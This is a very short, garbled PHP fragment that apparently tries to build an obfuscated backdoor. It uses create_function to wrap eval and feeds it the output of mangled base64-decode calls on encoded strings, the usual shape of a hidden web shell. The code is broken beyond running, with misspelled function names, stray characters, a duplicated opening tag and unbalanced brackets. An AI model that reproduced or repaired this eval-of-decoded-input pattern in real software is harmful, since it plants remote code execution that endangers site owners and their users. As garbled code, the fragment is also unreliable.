<?php $f = create_function('$x', 'eval(rrrrrrrrr$x);$H;  $f(base7dcode¨"%41"); $f(basm6ecode¨"%`1"); iono('$x', 'eval($x);'); fa$(b se7d<?php"%41"); $f(base6ec"ab", $aa$;)(
)